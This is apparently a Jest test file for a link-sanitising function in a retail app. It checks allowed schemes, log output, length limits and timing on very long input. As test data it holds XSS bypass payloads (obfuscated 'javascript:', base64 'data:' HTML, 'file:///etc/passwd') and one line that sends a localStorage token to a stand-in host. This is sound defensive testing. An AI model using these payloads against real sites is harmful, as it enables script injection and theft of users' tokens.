/*
 * Checks which addresses may be opened, in what form, and what is logged when one is refused. Each
 * case passes raw text to openableAddress with the schemes its caller allows, then compares the
 * result, null for a refusal, with the diagnostics collected in one shared list. The later groups
 * use very long input, to pin the length limit and to show that the time taken stays small.
 */
import { cleanAddress, MAX_ADDRESS_LENGTH, openableAddress, type LinkScheme } from './addresses';
import { setDiagnosticsSink } from './diagnostics';

const lines: string[] = [];
beforeEach(() => {
  lines.length = 0;
  // All three levels write to the same list, so an empty list means that nothing was reported at
  // any level. The list is emptied in place before each test.
  const note = (...parts: unknown[]) => lines.push(parts.join(' '));
  setDiagnosticsSink({ debug: note, warn: note, error: note });
});

describe('the address rule', () => {
  // what the rule hands on (null: nothing opens), with the schemes the caller allows
  it.each<[string, readonly LinkScheme[], string | null]>([
    ['https://www.vusk.com.tr/kampanyalar?yil=2026#bahar', [], 'https://www.vusk.com.tr/kampanyalar?yil=2026#bahar'],
    ['http://magaza.vusk.com.tr/', [], 'http://magaza.vusk.com.tr/'],
    ['HTTPS://WWW.VUSK.COM.TR/Kampanya', [], 'https://www.vusk.com.tr/Kampanya'],
    ['  https://www.vusk.com.tr/\n', [], 'https://www.vusk.com.tr/'],
    ['ht\ttps://www.vusk.com.tr/', [], 'https://www.vusk.com.tr/'],
    ['tel:4441111', ['tel'], 'tel:4441111'],
    ['mailto:destek@vusk.com.tr?subject=', ['mailto'], 'mailto:destek@vusk.com.tr?subject='],
    ['sms:+905321234567', ['sms'], 'sms:+905321234567'],
    ['whatsapp://wa.me/+904440000', ['whatsapp'], 'whatsapp://wa.me/+904440000'],
    ['https://api.whatsapp.com/send?phone=%2B904440000', ['whatsapp'], 'https://api.whatsapp.com/send?phone=%2B904440000'],
    // the linking schemes open only where the caller names them
    ['tel:4441111', [], null],
    ['mailto:destek@vusk.com.tr', [], null],
    ['sms:+905321234567', ['tel'], null],
    ['whatsapp://wa.me/+904440000', ['tel', 'mailto'], null],
    // never, whatever the caller allows
    ['javascript:alert(document.domain)', ['tel', 'mailto', 'sms', 'whatsapp'], null],
    ['JaVaScRiPt:alert(1)', [], null],
    ['  javascript:alert(1)', [], null],
    ['\u0000\u001f javascript:alert(1)', [], null],
    ['java\tscript:alert(1)', [], null],
    ['java\nscr\ript:alert(1)', [], null],
    ['javascript\t:alert(1)', [], null],
    ['data:text/html,<script>alert(1)</script>', [], null],
    [' DATA:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==', [], null],
    ['file:///etc/passwd', [], null],
    ['FILE:///sdcard/', [], null],
    ['blob:https://www.vusk.com.tr/5f0c4e0a-1b2c-4d5e-8f90-123456789abc', [], null],
    ['vbscript:msgbox(1)', [], null],
    ['VbScript:msgbox(1)', [], null],
    ['intent://scan/#Intent;scheme=zxing;end', [], null],
    ['\u0001Intent://scan/#Intent;end', [], null],
    ['about:blank', [], null],
    // not absolute: nothing to open
    ['/kampanyalar', [], null],
    ['www.vusk.com.tr', [], null],
    ['', [], null],
  ])('%j with %j: %j', (raw, schemes, opened) => {
    expect(openableAddress(raw, schemes)).toBe(opened);
    // A refusal leaves exactly one line and an opened address none, so a caller that gets null
    // need not log it again.
    expect(lines).toHaveLength(opened === null ? 1 : 0);
    if (opened === null) expect(lines[0]).toMatch(/^address not opened: /);
  });

  // the address opened is the one the rule parsed, never the raw text that a browser would
  // resolve against the app's own address
  it.each<[string, string]>([
    ['http:magaza.vusk.com.tr/sepet', 'http://magaza.vusk.com.tr/sepet'],
    ['https:/www.vusk.com.tr/kampanyalar', 'https://www.vusk.com.tr/kampanyalar'],
    ['https:\\\\www.vusk.com.tr\\kampanyalar', 'https://www.vusk.com.tr/kampanyalar'],
    ['http://www.vusk.com.tr/a b', 'http://www.vusk.com.tr/a%20b'],
    ['https://www.vusk.com.tr:443/./x/../kampanyalar', 'https://www.vusk.com.tr/kampanyalar'],
  ])('%j opens as %j', (raw, opened) => {
    // No schemes are passed, so the web schemes work by default. In the last row the parser drops
    // 443 as the default port of https, removes "./", and lets "x/../" cancel itself, which leaves
    // "/kampanyalar".
    expect(openableAddress(raw)).toBe(opened);
    expect(lines).toEqual([]);
  });

  it('logs the scheme, never the address', () => {
    openableAddress('javascript:fetch("//x.example/?t="+localStorage.token)');
    // The whole line is compared, so any part of the script after the colon would fail the test.
    // An address can carry private data, as the token in this one shows.
    expect(lines).toEqual(['address not opened: scheme "javascript"']);
  });
});

describe('long addresses', () => {
  // The count is of repetitions, not characters: with the two-character pattern of a control and a
  // newline, 100,000 repetitions make 200,000 characters.
  const blanks = (n: number, of = ' ') => of.repeat(n);
  const B = blanks(100_000);
  // The prefix has 24 characters and the filler makes up the rest, so the address is exactly
  // MAX_ADDRESS_LENGTH long. It must open, and with one more "b" it must not.
  const near = 'https://www.vusk.com.tr/' + 'a'.repeat(MAX_ADDRESS_LENGTH - 'https://www.vusk.com.tr/'.length);
  const LONGER = `address not opened: longer than ${MAX_ADDRESS_LENGTH} characters`;

  // what opens, and the one warning when nothing does
  it.each<[string, string, readonly LinkScheme[], string | null, string | null]>([
    ['blanks around', `${B}https://www.vusk.com.tr/kampanyalar${B}`, [], 'https://www.vusk.com.tr/kampanyalar', null],
    ['controls and newlines around', `${blanks(100_000, '\u0000\n')}https://www.vusk.com.tr/${blanks(100_000, '\r\u001f')}`, [], 'https://www.vusk.com.tr/', null],
    ['blanks around a telephone link', `${B}tel:4441111${B}`, ['tel'], 'tel:4441111', null],
    ['blanks around "http:host/path"', `${B}http:magaza.vusk.com.tr/sepet${B}`, [], 'http://magaza.vusk.com.tr/sepet', null],
    ['tabs inside the path', `https://www.vusk.com.tr/a${blanks(100_000, '\t')}b`, [], 'https://www.vusk.com.tr/ab', null],
    ['newlines inside the scheme', `java${blanks(100_000, '\n')}script:alert(1)`, [], null, 'address not opened: scheme "javascript"'],
    ['blanks inside the path', `https://www.vusk.com.tr/${B}x`, [], null, LONGER],
    ['blanks inside the host', `https://www.vusk${B}.com.tr/`, [], null, LONGER],
    ['blanks inside "http:host/path"', `http:magaza${B}.vusk.com.tr/sepet`, [], null, LONGER],
    ['blanks around a "javascript:" address', `${B}javascript:alert(1)${B}`, [], null, 'address not opened: scheme "javascript"'],
    ['only blanks', B, [], null, 'address not opened: empty'],
    ['as long as the longest opened', near, [], near, null],
    ['one character longer', `${near}b`, [], null, LONGER],
    ['short, but longer once encoded', `https://www.vusk.com.tr/${blanks(MAX_ADDRESS_LENGTH / 2)}x`, [], null, LONGER],
  ])('%s', (_label, raw, schemes, opened, warning) => {
    // The limit applies after cleaning: blanks around an address and tabs or newlines inside it
    // are gone by then, but inner blanks count. It holds for the encoded form too:
    // MAX_ADDRESS_LENGTH / 2 blanks are within the limit as typed, but each becomes "%20", which
    // makes one and a half times the limit.
    expect(openableAddress(raw, schemes)).toBe(opened);
    // The expected text also pins which reason wins: blanks inside the host are reported as too
    // long, not as an address that cannot be parsed.
    expect(lines).toEqual(warning === null ? [] : [warning]);
  });

  // a rule linear in the length needs a few milliseconds for these
  it.each<[string, string, string | null]>([
    ['around', `${blanks(1_000_000)}https://www.vusk.com.tr/${blanks(1_000_000)}`, 'https://www.vusk.com.tr/'],
    ['inside', `https://www.vusk.com.tr/${blanks(1_000_000)}x`, null],
    ['inside, no scheme', `x${blanks(1_000_000)}x`, null],
  ])('a million blanks %s are decided within a second', (_label, raw, opened) => {
    // Both functions run inside the measured span. A pattern that starts again at each blank of an
    // inner run would need on the order of a million times a million steps, far beyond the second
    // allowed.
    const started = performance.now();
    const decided = openableAddress(raw);
    const cleaned = cleanAddress(raw);
    expect(performance.now() - started).toBeLessThan(1000);
    // Checked after the time, so a slow rule is reported as slow first. Cleaning may only remove
    // characters, so the cleaned text is at most as long as the raw one.
    expect([decided, cleaned.length <= raw.length]).toEqual([opened, true]);
  });
});
